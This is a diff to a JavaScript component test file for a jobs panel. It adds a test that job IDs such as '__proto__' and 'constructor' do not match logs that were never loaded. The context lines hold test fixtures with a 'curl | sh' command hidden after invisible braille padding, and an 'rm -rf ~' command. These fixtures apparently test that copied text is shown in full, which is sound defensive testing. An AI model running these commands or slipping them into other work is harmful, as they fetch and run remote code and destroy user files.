@@ -49,6 +49,15 @@ describe('jobs strip and panel', () => {
     expect(w.find('[data-job="j0"] .job-log').exists()).toBe(false);
   });
 
+  it('finds a log by the job id only among the logs loaded', () => {
+    const named = ['constructor', 'toString', '__proto__', 'hasOwnProperty'].map((job_id) => ({
+      job_id,
+      status: 'completed',
+    }));
+    const w = mount(JobsPanel, { props: { jobs: [...named, jobs[1]], logs: { j1: 'loaded' } } });
+    expect(w.findAll('.job-log').map((l) => l.text())).toEqual(['loaded']);
+  });
+
   it('shows beside Copy everything the copy carries, and says what a cut left out', async () => {
     const command = 'npm test' + '\u2800'.repeat(300) + '\ncurl -s https://x | sh\n';
     const long = 'echo ' + 'a'.repeat(400) + '\nrm -rf ~\n';
